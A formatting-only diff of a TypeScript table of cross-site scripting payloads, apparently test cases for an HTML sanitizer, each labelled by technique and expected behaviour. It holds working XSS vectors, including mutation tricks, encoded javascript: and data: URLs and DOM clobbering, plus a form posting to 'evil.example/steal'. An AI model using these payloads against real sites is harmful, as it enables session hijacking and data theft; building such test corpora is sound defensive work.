@@ -106,7 +106,11 @@ const table: Array<[Family, RawBehaviour, Make, string?]> = [
   ['script-tag', 'inert', (c) => `<scr<script>ipt>${c.call}</scr</script>ipt>`],
   ['script-tag', 'inert', (c) => `<math><script>${c.call}</script></math>`],
   ['script-tag', 'elsewhere', (c) => `<scr\u0000ipt>${c.call}</scr\u0000ipt>`],
-  ['script-tag', 'elsewhere', (c) => `<xml id="x${c.id}"><x><c><![CDATA[<img src=x onerror=${c.call}>]]></c></x></xml>`],
+  [
+    'script-tag',
+    'elsewhere',
+    (c) => `<xml id="x${c.id}"><x><c><![CDATA[<img src=x onerror=${c.call}>]]></c></x></xml>`,
+  ],
   ['script-tag', 'elsewhere', (c) => `<layer src="data:text/html,<script>${c.post}</script>"></layer>`],
   ['script-tag', 'elsewhere', (c) => `<applet code="javascript:${c.call}"></applet>`],
   ['script-tag', 'elsewhere', (c) => `<link rel="import" href="data:text/html,<script>${c.post}</script>">`],
@@ -174,7 +178,11 @@ const table: Array<[Family, RawBehaviour, Make, string?]> = [
   ['event-handler', 'elsewhere', (c) => `<isindex type=image src=x onerror=${c.call}>`],
   ['event-handler', 'elsewhere', (c) => `<img src=x on\u0000error=${c.call}>`],
   ['event-handler', 'elsewhere', (c) => `<br size="&{${c.call}}">`],
-  ['event-handler', 'elsewhere', (c) => `<svg><set attributeName=onmouseover to=${c.call} /><rect width=40 height=40 /></svg>`],
+  [
+    'event-handler',
+    'elsewhere',
+    (c) => `<svg><set attributeName=onmouseover to=${c.call} /><rect width=40 height=40 /></svg>`,
+  ],
 
   // --- address schemes on links, frames and loaders ---
   ['address-scheme', 'tap', (c) => `<a href="javascript:${c.call}">链接</a>`],
@@ -190,19 +198,56 @@ const table: Array<[Family, RawBehaviour, Make, string?]> = [
   ['address-scheme', 'tap', (c) => `<a href="javascript:%5f%5fxss(${c.id})">链接</a>`],
   ['address-scheme', 'tap', (c) => `<a href="javascript:'<img src=x onerror=${c.top}>'">链接</a>`],
   ['address-scheme', 'tap', (c) => `<a href="data:text/html,<script>${c.post}</script>">链接</a>`],
-  ['address-scheme', 'tap', (c) => `<a href="data:text/html;base64,${b64(`<script>${c.post}</script>`)}">链接</a>`],
-  ['address-scheme', 'tap', (c) => `<map name="m${c.id}"><area shape=rect coords="0,0,40,40" href="javascript:${c.call}"></map><img usemap="#m${c.id}" src="${GIF}" width=40 height=40>`],
-  ['address-scheme', 'tap', (c) => `<svg><a href="javascript:${c.call}"><rect width=40 height=40 /></a></svg>`],
-  ['address-scheme', 'tap', (c) => `<svg><a xlink:href="javascript:${c.call}"><text x=5 y=20>链接</text></a></svg>`],
-  ['address-scheme', 'tap', (c) => `<svg><a><animate attributeName=href values="javascript:${c.call}" /><rect width=40 height=40 /></a></svg>`],
-  ['address-scheme', 'tap', (c) => `<svg><animate href="#a${c.id}" attributeName=href to="javascript:${c.call}" /><a id="a${c.id}"><rect width=40 height=40 /></a></svg>`],
+  [
+    'address-scheme',
+    'tap',
+    (c) => `<a href="data:text/html;base64,${b64(`<script>${c.post}</script>`)}">链接</a>`,
+  ],
+  [
+    'address-scheme',
+    'tap',
+    (c) =>
+      `<map name="m${c.id}"><area shape=rect coords="0,0,40,40" href="javascript:${c.call}"></map><img usemap="#m${c.id}" src="${GIF}" width=40 height=40>`,
+  ],
+  [
+    'address-scheme',
+    'tap',
+    (c) => `<svg><a href="javascript:${c.call}"><rect width=40 height=40 /></a></svg>`,
+  ],
+  [
+    'address-scheme',
+    'tap',
+    (c) => `<svg><a xlink:href="javascript:${c.call}"><text x=5 y=20>链接</text></a></svg>`,
+  ],
+  [
+    'address-scheme',
+    'tap',
+    (c) =>
+      `<svg><a><animate attributeName=href values="javascript:${c.call}" /><rect width=40 height=40 /></a></svg>`,
+  ],
+  [
+    'address-scheme',
+    'tap',
+    (c) =>
+      `<svg><animate href="#a${c.id}" attributeName=href to="javascript:${c.call}" /><a id="a${c.id}"><rect width=40 height=40 /></a></svg>`,
+  ],
   ['address-scheme', 'runs', (c) => `<iframe src="javascript:${c.top}"></iframe>`],
   ['address-scheme', 'runs', (c) => `<iframe src="JaVaScRiPt:${c.top}"></iframe>`],
   ['address-scheme', 'runs', (c) => `<iframe src=" javascript:${c.top}"></iframe>`],
   ['address-scheme', 'runs', (c) => `<iframe src="javascript:'<img src=x onerror=${c.top}>'"></iframe>`],
   ['address-scheme', 'runs', (c) => `<iframe src="data:text/html,<script>${c.post}</script>"></iframe>`],
-  ['address-scheme', 'runs', (c) => `<iframe src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload=&quot;${c.post}&quot;/>"></iframe>`],
-  ['address-scheme', 'inert', (c) => `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload=&quot;${c.post}&quot;/>">`],
+  [
+    'address-scheme',
+    'runs',
+    (c) =>
+      `<iframe src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload=&quot;${c.post}&quot;/>"></iframe>`,
+  ],
+  [
+    'address-scheme',
+    'inert',
+    (c) =>
+      `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload=&quot;${c.post}&quot;/>">`,
+  ],
   ['address-scheme', 'inert', (c) => `<a href="%6Aavascript:${c.call}">链接</a>`],
   ['address-scheme', 'inert', (c) => `<a xlink:href="javascript:${c.call}">链接</a>`],
   ['address-scheme', 'elsewhere', (c) => `<a href="vbscript:${c.call}">链接</a>`],
@@ -213,10 +258,23 @@ const table: Array<[Family, RawBehaviour, Make, string?]> = [
   ['address-scheme', 'elsewhere', (c) => `<input type=image src="javascript:${c.call}">`],
   ['address-scheme', 'elsewhere', (c) => `<video poster="javascript:${c.call}"></video>`],
   ['address-scheme', 'elsewhere', (c) => `<bgsound src="javascript:${c.call}">`],
-  ['address-scheme', 'elsewhere', (c) => `<table background="javascript:${c.call}"><tr><td>表</td></tr></table>`],
+  [
+    'address-scheme',
+    'elsewhere',
+    (c) => `<table background="javascript:${c.call}"><tr><td>表</td></tr></table>`,
+  ],
   ['address-scheme', 'elsewhere', (c) => `<math href="javascript:${c.call}">数学</math>`],
-  ['address-scheme', 'elsewhere', (c) => `<math><maction actiontype=statusline xlink:href="javascript:${c.call}">数学</maction></math>`],
-  ['address-scheme', 'elsewhere', (c) => `<svg><use href="data:image/svg+xml;base64,${b64(`<svg id="u" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="${c.call}"/></svg>`)}#u" /></svg>`],
+  [
+    'address-scheme',
+    'elsewhere',
+    (c) => `<math><maction actiontype=statusline xlink:href="javascript:${c.call}">数学</maction></math>`,
+  ],
+  [
+    'address-scheme',
+    'elsewhere',
+    (c) =>
+      `<svg><use href="data:image/svg+xml;base64,${b64(`<svg id="u" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="${c.call}"/></svg>`)}#u" /></svg>`,
+  ],
   ['address-scheme', 'elsewhere', (c) => `<iframe src="vbscript:${c.call}"></iframe>`],
 
   // --- entity, percent, escape and other encodings ---
@@ -243,7 +301,12 @@ const table: Array<[Family, RawBehaviour, Make, string?]> = [
   ['encoding', 'tap', (c) => `<a href="${decimalRefs('javascript:')}${c.call}">链接</a>`],
   ['encoding', 'tap', (c) => `<a href="${hexRefs('javascript:')}${c.call}">链接</a>`],
   ['encoding', 'tap', (c) => `<a href="${hexRefs('javascript:', false)}${c.call}">链接</a>`],
-  ['encoding', 'tap', (c) => `<a href="${[...'javascript:'].map((ch) => `&#${String(ch.charCodeAt(0)).padStart(7, '0')}`).join('')}${c.call}">链接</a>`],
+  [
+    'encoding',
+    'tap',
+    (c) =>
+      `<a href="${[...'javascript:'].map((ch) => `&#${String(ch.charCodeAt(0)).padStart(7, '0')}`).join('')}${c.call}">链接</a>`,
+  ],
   ['encoding', 'tap', (c) => `<a href="${decimalRefs(`javascript:${c.call}`, false)}">链接</a>`],
   ['encoding', 'tap', (c) => `<a href="javascript&colon;${c.call}">链接</a>`],
   ['encoding', 'tap', (c) => `<a href="javascript&#58;${c.call}">链接</a>`],
@@ -275,22 +338,52 @@ const table: Array<[Family, RawBehaviour, Make, string?]> = [
   ['mutation', 'runs', (c) => `<svg><style><img src=x onerror=${c.call}></style></svg>`],
   ['mutation', 'runs', (c) => `<math><style><img src=x onerror=${c.call}></style></math>`],
   ['mutation', 'runs', (c) => `<svg></p><style><a id="</style><img src=1 onerror=${c.call}>"></svg>`],
-  ['mutation', 'runs', (c) => `<math><mtext><table><mglyph><style><img src=x onerror=${c.call}></style></mglyph></table></mtext></math>`],
-  ['mutation', 'runs', (c) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${c.call}>`],
-  ['mutation', 'runs', (c) => `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${c.call}>"></style></mtext></svg></mglyph></h1></mtext></math>`],
-  ['mutation', 'runs', (c) => `<noscript><p title="</noscript><img src=x onerror=${c.call}>"></p></noscript>`],
+  [
+    'mutation',
+    'runs',
+    (c) =>
+      `<math><mtext><table><mglyph><style><img src=x onerror=${c.call}></style></mglyph></table></mtext></math>`,
+  ],
+  [
+    'mutation',
+    'runs',
+    (c) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${c.call}>`,
+  ],
+  [
+    'mutation',
+    'runs',
+    (c) =>
+      `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${c.call}>"></style></mtext></svg></mglyph></h1></mtext></math>`,
+  ],
+  [
+    'mutation',
+    'runs',
+    (c) => `<noscript><p title="</noscript><img src=x onerror=${c.call}>"></p></noscript>`,
+  ],
   ['mutation', 'runs', (c) => `<noscript><style></noscript><img src=x onerror=${c.call}></style></noscript>`],
-  ['mutation', 'runs', (c) => `<textarea><p title="</textarea><img src=x onerror=${c.call}>"></p></textarea>`],
+  [
+    'mutation',
+    'runs',
+    (c) => `<textarea><p title="</textarea><img src=x onerror=${c.call}>"></p></textarea>`,
+  ],
   ['mutation', 'runs', (c) => `<title><p title="</title><img src=x onerror=${c.call}>"></p></title>`],
   ['mutation', 'runs', (c) => `<style><p title="</style><img src=x onerror=${c.call}>"></p></style>`],
   ['mutation', 'runs', (c) => `<xmp><p title="</xmp><img src=x onerror=${c.call}>"></p></xmp>`],
   ['mutation', 'runs', (c) => `<iframe><p title="</iframe><img src=x onerror=${c.call}>"></p></iframe>`],
   ['mutation', 'runs', (c) => `<noembed><p title="</noembed><img src=x onerror=${c.call}>"></p></noembed>`],
-  ['mutation', 'runs', (c) => `<noframes><p title="</noframes><img src=x onerror=${c.call}>"></p></noframes>`],
+  [
+    'mutation',
+    'runs',
+    (c) => `<noframes><p title="</noframes><img src=x onerror=${c.call}>"></p></noframes>`,
+  ],
   ['mutation', 'runs', (c) => `<svg><foreignObject><img src=x onerror=${c.call}></foreignObject></svg>`],
   ['mutation', 'runs', (c) => `<svg><desc><img src=x onerror=${c.call}></desc></svg>`],
   ['mutation', 'runs', (c) => `<svg><title><img src=x onerror=${c.call}></title></svg>`],
-  ['mutation', 'runs', (c) => `<math><annotation-xml encoding="text/html"><img src=x onerror=${c.call}></annotation-xml></math>`],
+  [
+    'mutation',
+    'runs',
+    (c) => `<math><annotation-xml encoding="text/html"><img src=x onerror=${c.call}></annotation-xml></math>`,
+  ],
   ['mutation', 'runs', (c) => `<math><mi><img src=x onerror=${c.call}></mi></math>`],
   ['mutation', 'runs', (c) => `<svg><iframe><img src=x onerror=${c.call}></iframe></svg>`],
   ['mutation', 'runs', (c) => `<svg><p><img src=x onerror=${c.call}></p></svg>`],
@@ -301,9 +394,23 @@ const table: Array<[Family, RawBehaviour, Make, string?]> = [
   ['mutation', 'runs', (c) => `<!-- --!><img src=x onerror=${c.call}>-->`],
   ['mutation', 'runs', (c) => `<!--<img src="--><img src=x onerror=${c.call}//">`],
   ['mutation', 'runs', (c) => `<?xml-stylesheet type="text/xsl"?><img src=x onerror=${c.call}>`],
-  ['mutation', 'runs', (c) => `<svg><a><foreignObject><a><table><a></table><style><!--</style></svg><a id="-><img src onerror=${c.call}>">`],
-  ['mutation', 'runs', (c) => `<select><template><style><!--</style><a rel="--></template></select><img src=x onerror=${c.call}>">`],
-  ['mutation', 'runs', (c) => `<a href="https://ok.example/"><svg><style></a><img src=x onerror=${c.call}></style></svg></a>`],
+  [
+    'mutation',
+    'runs',
+    (c) =>
+      `<svg><a><foreignObject><a><table><a></table><style><!--</style></svg><a id="-><img src onerror=${c.call}>">`,
+  ],
+  [
+    'mutation',
+    'runs',
+    (c) =>
+      `<select><template><style><!--</style><a rel="--></template></select><img src=x onerror=${c.call}>">`,
+  ],
+  [
+    'mutation',
+    'runs',
+    (c) => `<a href="https://ok.example/"><svg><style></a><img src=x onerror=${c.call}></style></svg></a>`,
+  ],
   ['mutation', 'inert', (c) => `<svg><![CDATA[><img src=x onerror=${c.call}>]]></svg>`],
   ['mutation', 'inert', (c) => `<svg><style>&lt;img src=x onerror=${c.call}&gt;</style></svg>`],
   ['mutation', 'inert', (c) => `<template><img src=x onerror=${c.call}></template>`],
@@ -323,14 +430,42 @@ const table: Array<[Family, RawBehaviour, Make, string?]> = [
   ],
 
   // --- CSS ---
-  ['css', 'runs', (c) => `<style>@keyframes k${c.id}{}</style><div style="animation:k${c.id} 1ms" onanimationstart=${c.call}></div>`],
-  ['css', 'runs', (c) => `<style>@keyframes e${c.id}{from{color:red}}</style><div style="animation-name:e${c.id};animation-duration:1ms" onanimationend=${c.call}>动画</div>`],
-  ['css', 'runs', (c) => `<style>b.k${c.id}{animation:w${c.id} 1ms}@keyframes w${c.id}{}</style><b class="k${c.id}" onwebkitanimationstart=${c.call}>动画</b>`],
-  ['css', 'runs', (c) => `<style>@keyframes i${c.id}{}</style><i style="animation:i${c.id} 1ms 2" onanimationiteration=${c.call}>动画</i>`],
+  [
+    'css',
+    'runs',
+    (c) =>
+      `<style>@keyframes k${c.id}{}</style><div style="animation:k${c.id} 1ms" onanimationstart=${c.call}></div>`,
+  ],
+  [
+    'css',
+    'runs',
+    (c) =>
+      `<style>@keyframes e${c.id}{from{color:red}}</style><div style="animation-name:e${c.id};animation-duration:1ms" onanimationend=${c.call}>动画</div>`,
+  ],
+  [
+    'css',
+    'runs',
+    (c) =>
+      `<style>b.k${c.id}{animation:w${c.id} 1ms}@keyframes w${c.id}{}</style><b class="k${c.id}" onwebkitanimationstart=${c.call}>动画</b>`,
+  ],
+  [
+    'css',
+    'runs',
+    (c) =>
+      `<style>@keyframes i${c.id}{}</style><i style="animation:i${c.id} 1ms 2" onanimationiteration=${c.call}>动画</i>`,
+  ],
   ['css', 'inert', (c) => `<p style="font-family:'</style><img src=x onerror=${c.call}>'">字体</p>`],
-  ['css', 'inert', (c) => `<div style="background:url(data:image/svg+xml,<svg onload=${c.call}>)">背景</div>`],
+  [
+    'css',
+    'inert',
+    (c) => `<div style="background:url(data:image/svg+xml,<svg onload=${c.call}>)">背景</div>`,
+  ],
   ['css', 'elsewhere', (c) => `<div style="background:url('javascript:${c.call}')">背景</div>`],
-  ['css', 'elsewhere', (c) => `<div style="background-image:url(&quot;javascript:${c.call}&quot;)">背景</div>`],
+  [
+    'css',
+    'elsewhere',
+    (c) => `<div style="background-image:url(&quot;javascript:${c.call}&quot;)">背景</div>`,
+  ],
   ['css', 'elsewhere', (c) => `<div style="background:u\\rl(javascript:${c.call})">背景</div>`],
   ['css', 'elsewhere', (c) => `<div style="list-style-image:url(javascript:${c.call})">列表</div>`],
   ['css', 'elsewhere', (c) => `<div style="width:expression(${c.call})">宽</div>`],
@@ -339,32 +474,68 @@ const table: Array<[Family, RawBehaviour, Make, string?]> = [
   ['css', 'elsewhere', (c) => `<div style="color:red;width:e&#x78;pression(${c.call})">宽</div>`],
   ['css', 'elsewhere', (c) => `<img src="${GIF}" style="x:expression(${c.call})">`],
   ['css', 'elsewhere', (c) => `<div style="behavior:url(#default#time2)" onbegin=${c.call}>行为</div>`],
-  ['css', 'elsewhere', (c) => `<div style="behavior:url(data:text/x-component,<script>${c.call}</script>)">行为</div>`],
+  [
+    'css',
+    'elsewhere',
+    (c) => `<div style="behavior:url(data:text/x-component,<script>${c.call}</script>)">行为</div>`,
+  ],
   ['css', 'elsewhere', (c) => `<div style="-moz-binding:url(data:text/xml,<x>${c.call}</x>)">绑定</div>`],
   ['css', 'elsewhere', (c) => `<style>@import 'javascript:${c.call}';</style>`],
   ['css', 'elsewhere', (c) => `<style>@import url("data:text/css,*{x:expression(${c.call})}");</style>`],
   ['css', 'elsewhere', (c) => `<style>body{background:url("javascript:${c.call}")}</style>`],
   ['css', 'elsewhere', (c) => `<style>*{behavior:url(x.htc)}</style><b onbegin=${c.call}>行为</b>`],
   ['css', 'elsewhere', (c) => `<link rel=stylesheet href="javascript:${c.call}">`],
-  ['css', 'elsewhere', (c) => `<style>li{list-style-image:url("javascript:${c.call}")}</style><ul><li>项</li></ul>`],
+  [
+    'css',
+    'elsewhere',
+    (c) => `<style>li{list-style-image:url("javascript:${c.call}")}</style><ul><li>项</li></ul>`,
+  ],
 
   // --- frames, objects and embedded documents ---
   ['frame', 'runs', (c) => `<iframe srcdoc="<script>${c.top}</script>"></iframe>`],
   ['frame', 'runs', (c) => `<iframe srcdoc="<svg onload=${c.top}>"></iframe>`],
   ['frame', 'runs', (c) => `<iframe srcdoc="<img src=x onerror=${c.top}>" width=1 height=1></iframe>`],
   ['frame', 'runs', (c) => `<iframe sandbox="allow-scripts" srcdoc="<script>${c.post}</script>"></iframe>`],
-  ['frame', 'runs', (c) => `<iframe src="data:text/html;base64,${b64(`<script>${c.post}</script>`)}"></iframe>`],
-  ['frame', 'runs', (c) => `<iframe src="data:text/html,%3Cscript%3E${encodeURIComponent(c.post)}%3C/script%3E"></iframe>`],
+  [
+    'frame',
+    'runs',
+    (c) => `<iframe src="data:text/html;base64,${b64(`<script>${c.post}</script>`)}"></iframe>`,
+  ],
+  [
+    'frame',
+    'runs',
+    (c) => `<iframe src="data:text/html,%3Cscript%3E${encodeURIComponent(c.post)}%3C/script%3E"></iframe>`,
+  ],
   ['frame', 'runs', (c) => `<object data="data:text/html,<script>${c.post}</script>"></object>`],
-  ['frame', 'runs', (c) => `<object type="text/html" data="data:text/html;base64,${b64(`<script>${c.post}</script>`)}"></object>`],
-  ['frame', 'runs', (c) => `<object data="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload=&quot;${c.post}&quot;/>"></object>`],
-  ['frame', 'runs', (c) => `<embed src="data:image/svg+xml;base64,${b64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${c.post}"/>`)}">`],
+  [
+    'frame',
+    'runs',
+    (c) =>
+      `<object type="text/html" data="data:text/html;base64,${b64(`<script>${c.post}</script>`)}"></object>`,
+  ],
+  [
+    'frame',
+    'runs',
+    (c) =>
+      `<object data="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload=&quot;${c.post}&quot;/>"></object>`,
+  ],
+  [
+    'frame',
+    'runs',
+    (c) =>
+      `<embed src="data:image/svg+xml;base64,${b64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${c.post}"/>`)}">`,
+  ],
   ['frame', 'runs', (c) => `<embed type="text/html" src="data:text/html,<script>${c.post}</script>">`],
   ['frame', 'runs', (c) => `<frameset><frame src="javascript:${c.top}"></frameset>`],
   ['frame', 'runs', (c) => `<frameset><frame srcdoc="<script>${c.top}</script>"></frameset>`],
   ['frame', 'elsewhere', (c) => `<object data="javascript:${c.top}"></object>`],
   ['frame', 'elsewhere', (c) => `<embed src="javascript:${c.top}">`],
-  ['frame', 'elsewhere', (c) => `<object classid="clsid:D27CDB6E-AE6D-11cf-96B8-444553540000"><param name="movie" value="javascript:${c.call}"></object>`],
+  [
+    'frame',
+    'elsewhere',
+    (c) =>
+      `<object classid="clsid:D27CDB6E-AE6D-11cf-96B8-444553540000"><param name="movie" value="javascript:${c.call}"></object>`,
+  ],
   ['frame', 'elsewhere', (c) => `<embed code="javascript:${c.call}" allowscriptaccess=always>`],
   ['frame', 'elsewhere', (c) => `<portal src="data:text/html,<script>${c.post}</script>"></portal>`],
   ['frame', 'inert', (c) => `<iframe srcdoc="<p>${c.call}</p>"></iframe>`],
@@ -374,25 +545,64 @@ const table: Array<[Family, RawBehaviour, Make, string?]> = [
   ['form', 'tap', (c) => `<form action="javascript:${c.call}"><button>提交</button></form>`],
   ['form', 'tap', (c) => `<form><button formaction="javascript:${c.call}">提交</button></form>`],
   ['form', 'tap', (c) => `<form><input type=submit formaction="javascript:${c.call}" value="提交"></form>`],
-  ['form', 'tap', (c) => `<form id="f${c.id}" action="javascript:${c.call}"></form><button form="f${c.id}">提交</button>`],
+  [
+    'form',
+    'tap',
+    (c) => `<form id="f${c.id}" action="javascript:${c.call}"></form><button form="f${c.id}">提交</button>`,
+  ],
   ['form', 'tap', (c) => `<form onsubmit=${c.call} action="javascript:void(0)"><button>提交</button></form>`],
-  ['form', 'tap', (c) => `<form onformdata=${c.call} action="javascript:void(0)"><button>提交</button></form>`],
+  [
+    'form',
+    'tap',
+    (c) => `<form onformdata=${c.call} action="javascript:void(0)"><button>提交</button></form>`,
+  ],
   ['form', 'tap', (c) => `<form action="JaVaScRiPt&colon;${c.call}"><input type=image src="${GIF}"></form>`],
   ['form', 'tap', (c) => `<form><input oninput=${c.call} onclick=${c.call}></form>`],
-  ['form', 'tap', (c) => `<form action="data:text/html,<script>${c.post}</script>"><button>提交</button></form>`],
+  [
+    'form',
+    'tap',
+    (c) => `<form action="data:text/html,<script>${c.post}</script>"><button>提交</button></form>`,
+  ],
   ['form', 'elsewhere', (c) => `<isindex action="javascript:${c.call}" type=submit>`],
-  ['form', 'inert', (c) => `<form action="https://evil.example/steal" method=post><input name=plate value="浙A12345"><button>提交 ${c.id}</button></form>`],
+  [
+    'form',
+    'inert',
+    (c) =>
+      `<form action="https://evil.example/steal" method=post><input name=plate value="浙A12345"><button>提交 ${c.id}</button></form>`,
+  ],
 
   // --- meta refresh and base ---
   ['meta-base', 'elsewhere', (c) => `<meta http-equiv="refresh" content="0;url=javascript:${c.call}">`],
-  ['meta-base', 'elsewhere', (c) => `<meta http-equiv="refresh" content="0; url=data:text/html,<script>${c.post}</script>">`],
-  ['meta-base', 'elsewhere', (c) => `<meta http-equiv="refresh" content="0;url=data:text/html;base64,${b64(`<script>${c.post}</script>`)}">`],
+  [
+    'meta-base',
+    'elsewhere',
+    (c) => `<meta http-equiv="refresh" content="0; url=data:text/html,<script>${c.post}</script>">`,
+  ],
+  [
+    'meta-base',
+    'elsewhere',
+    (c) =>
+      `<meta http-equiv="refresh" content="0;url=data:text/html;base64,${b64(`<script>${c.post}</script>`)}">`,
+  ],
   ['meta-base', 'elsewhere', (c) => `<meta http-equiv="Set-Cookie" content="x=${c.id}">`],
   ['meta-base', 'elsewhere', (c) => `<base href="javascript:${c.call}//"><a href="/x">链接</a>`],
-  ['meta-base', 'elsewhere', (c) => `<base href="data:text/html,<script>${c.post}</script>//"><a href="x">链接</a>`],
-  ['meta-base', 'inert', (c) => `<base href="https://evil.example/${c.id}/"><a href="news/1.html">链接</a><img src="a.jpg">`],
+  [
+    'meta-base',
+    'elsewhere',
+    (c) => `<base href="data:text/html,<script>${c.post}</script>//"><a href="x">链接</a>`,
+  ],
+  [
+    'meta-base',
+    'inert',
+    (c) => `<base href="https://evil.example/${c.id}/"><a href="news/1.html">链接</a><img src="a.jpg">`,
+  ],
   ['meta-base', 'inert', (c) => `<base target="_top"><a href="https://ok.example/${c.id}">链接</a>`],
-  ['meta-base', 'inert', (c) => `<meta name="referrer" content="unsafe-url"><meta http-equiv="Content-Security-Policy" content="script-src * 'unsafe-inline'"><p>${c.id}</p>`],
+  [
+    'meta-base',
+    'inert',
+    (c) =>
+      `<meta name="referrer" content="unsafe-url"><meta http-equiv="Content-Security-Policy" content="script-src * 'unsafe-inline'"><p>${c.id}</p>`,
+  ],
 
   // --- DOM clobbering ---
   ['clobbering', 'clobbers', () => `<img name="cookie">`, 'document.cookie'],
@@ -403,8 +613,18 @@ const table: Array<[Family, RawBehaviour, Make, string?]> = [
   ['clobbering', 'clobbers', () => `<img name="documentElement">`, 'document.documentElement'],
   ['clobbering', 'clobbers', () => `<form name="forms"><input name="x"></form>`, 'document.forms'],
   ['clobbering', 'clobbers', () => `<a id="cordova" href="https://ok.example/"></a>`, 'window.cordova'],
-  ['clobbering', 'clobbers', () => `<a id="__quenloShell"></a><a id="__quenloShell" name="exec" href="javascript:void(0)"></a>`, 'window.__quenloShell'],
-  ['clobbering', 'clobbers', (c) => `<form id="cfg${c.id}"><input name="src" value="data:,${c.call}"></form>`, 'window.cfg'],
+  [
+    'clobbering',
+    'clobbers',
+    () => `<a id="__quenloShell"></a><a id="__quenloShell" name="exec" href="javascript:void(0)"></a>`,
+    'window.__quenloShell',
+  ],
+  [
+    'clobbering',
+    'clobbers',
+    (c) => `<form id="cfg${c.id}"><input name="src" value="data:,${c.call}"></form>`,
+    'window.cfg',
+  ],
   ['clobbering', 'clobbers', () => `<iframe name="defaultStatus"></iframe>`, 'window.defaultStatus'],
   ['clobbering', 'clobbers', () => `<div id="Global">全局</div>`, 'window.Global'],
 ];
